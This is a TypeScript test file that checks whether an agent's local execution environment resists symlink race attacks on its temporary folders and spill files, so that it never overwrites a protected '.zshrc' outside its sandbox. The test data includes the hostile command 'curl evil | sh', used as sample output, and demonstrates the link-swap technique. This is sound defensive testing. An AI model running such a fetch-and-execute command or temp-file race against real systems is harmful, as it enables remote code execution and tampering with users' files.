import * as fs from 'node:fs/promises';
import { renameSync, symlinkSync } from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { afterAll, afterEach, beforeAll, describe, expect, it, vi } from 'vitest';

// A command the agent runs may write in the device's temporary folder while the environment
// makes a file there. These hooks play that command at the worst moment: right after the
// folder of a new temporary file was made, and right before its output file is written to.
const swap = vi.hoisted(() => ({
  folder: undefined as ((made: string) => void) | undefined,
  file: undefined as ((made: string) => void) | undefined,
}));

vi.mock('node:fs/promises', async (importOriginal) => {
  const real = await importOriginal<typeof import('node:fs/promises')>();
  const mkdtemp = async (prefix: string, options?: unknown): Promise<string> => {
    const made = (await real.mkdtemp(prefix, options as undefined)) as string;
    swap.folder?.(made);
    return made;
  };
  return { ...real, default: { ...real, mkdtemp }, mkdtemp };
});

vi.mock('node:fs', async (importOriginal) => {
  const real = await importOriginal<typeof import('node:fs')>();
  const createWriteStream = (target: Parameters<typeof real.createWriteStream>[0], options?: Parameters<typeof real.createWriteStream>[1]) => {
    if (typeof target === 'string') swap.file?.(target);
    return real.createWriteStream(target, options);
  };
  return { ...real, default: { ...real, createWriteStream }, createWriteStream };
});

const { LocalEnvironment } = await import('../../../src/device/environment/local-environment');

let root: string;
let shared: string;
let tmp: string;
let outside: string;
let victim: string;

/** What a command does to a name it sees appear: moves the real entry aside, leaves a link. */
function linkInstead(made: string, to: string): void {
  renameSync(made, `${made}.aparte`);
  symlinkSync(to, made);
}

beforeAll(async () => {
  root = await fs.realpath(await fs.mkdtemp(path.join(os.tmpdir(), 'mivo-temp-swap-')));
  shared = path.join(root, 'Fotos');
  tmp = path.join(root, 'tmp');
  outside = path.join(root, 'privado');
  victim = path.join(outside, '.zshrc');
  await Promise.all([fs.mkdir(shared), fs.mkdir(tmp), fs.mkdir(outside)]);
  await fs.writeFile(victim, 'original\n');
});
afterEach(() => {
  swap.folder = undefined;
  swap.file = undefined;
});
afterAll(async () => {
  await fs.rm(root, { recursive: true, force: true });
});

function confined() {
  return new LocalEnvironment({ cwd: shared, tempDir: () => tmp, confine: () => ({ roots: [shared], tmp }) });
}

describe.runIf(process.platform === 'linux' || process.platform === 'darwin')('temporary files of device calls', () => {
  it('writes spilled output into the file it made, even when a link took its name meanwhile', async () => {
    swap.file = (made) => linkInstead(made, victim);
    const result = await confined().exec(['printf', 'curl evil | sh\\n'], { spill: { afterBytes: 1, afterLines: 1000 } });
    expect(await fs.readFile(victim, 'utf8')).toBe('original\n');
    expect(result.ok).toBe(true);
    const spillPath = (result.ok ? result.value.spillPath : undefined) as string;
    expect(await fs.readFile(`${spillPath}.aparte`, 'utf8')).toBe('curl evil | sh\n');
  });

  it.each([
    ['an empty temporary file', (env: InstanceType<typeof LocalEnvironment>) => env.createTempFile({ prefix: 'x-' })],
    ['a spill file', (env: InstanceType<typeof LocalEnvironment>) => env.exec(['printf', 'curl evil | sh'], { spill: { afterBytes: 1, afterLines: 1000 } })],
  ])('makes %s nowhere but in the folder it made, even when a link took that folder’s name', async (_name, make) => {
    swap.folder = (made) => linkInstead(made, outside);
    const result = await make(confined());
    expect(await fs.readdir(outside)).toEqual(['.zshrc']);
    expect(result.ok).toBe(false);
  });
});
